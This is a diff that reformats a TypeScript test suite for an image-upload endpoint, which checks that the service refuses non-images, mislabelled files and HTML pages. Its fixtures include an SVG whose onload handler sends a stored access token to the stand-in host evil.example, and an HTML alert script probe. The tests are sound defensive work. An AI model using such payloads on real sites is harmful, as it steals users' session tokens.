@@ -14,7 +14,11 @@ const webp = bytes('RIFF', [26, 0, 0, 0], 'WEBPVP8L', [13, 0, 0, 0, 0x2f]);
 const svg = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="fetch(\'//evil.example/?\'+localStorage.getItem(\'CapacitorStorage.FENDRIX9.Access-Token\'))"/>');
 const html = Buffer.from('<!doctype html><script>alert(document.domain)</script>');
 
-interface Sent { name: string; type: string; bytes: Buffer }
+interface Sent {
+  name: string;
+  type: string;
+  bytes: Buffer;
+}
 
 async function upload(files: Sent[], headers: Record<string, string> = { 'Access-Token': token }) {
   const form = new FormData();
@@ -28,7 +32,13 @@ async function upload(files: Sent[], headers: Record<string, string> = { 'Access
 /** A stored object as the storage serves it. */
 async function served(path: string) {
   const response = await fetch(`${origin}/oss${path}`);
-  return { status: response.status, type: response.headers.get('content-type'), nosniff: response.headers.get('x-content-type-options'), policy: response.headers.get('content-security-policy'), bytes: Buffer.from(await response.arrayBuffer()) };
+  return {
+    status: response.status,
+    type: response.headers.get('content-type'),
+    nosniff: response.headers.get('x-content-type-options'),
+    policy: response.headers.get('content-security-policy'),
+    bytes: Buffer.from(await response.arrayBuffer()),
+  };
 }
 
 beforeEach(async () => {
@@ -60,7 +70,13 @@ describe('the upload of pictures', () => {
     ['a JPEG declared as a PNG', [{ name: 'avatar.png', type: 'image/png', bytes: jpeg }]],
     ['a type the storage does not keep', [{ name: 'a.bmp', type: 'image/bmp', bytes: bytes('BM', [0, 0, 0, 0]) }]],
     ['an empty file', [{ name: 'a.png', type: 'image/png', bytes: Buffer.alloc(0) }]],
-    ['a good PNG beside a page', [{ name: 'a.png', type: 'image/png', bytes: png }, { name: 'b.png', type: 'image/png', bytes: html }]],
+    [
+      'a good PNG beside a page',
+      [
+        { name: 'a.png', type: 'image/png', bytes: png },
+        { name: 'b.png', type: 'image/png', bytes: html },
+      ],
+    ],
   ])('refuses %s with a message', async (_name, files) => {
     const answer = await upload(files);
     expect(answer).toEqual({ Code: 'ERROR', Command: '', Data: null, Message: '仅支持上传 PNG、JPEG、WebP 或 GIF 图片' });
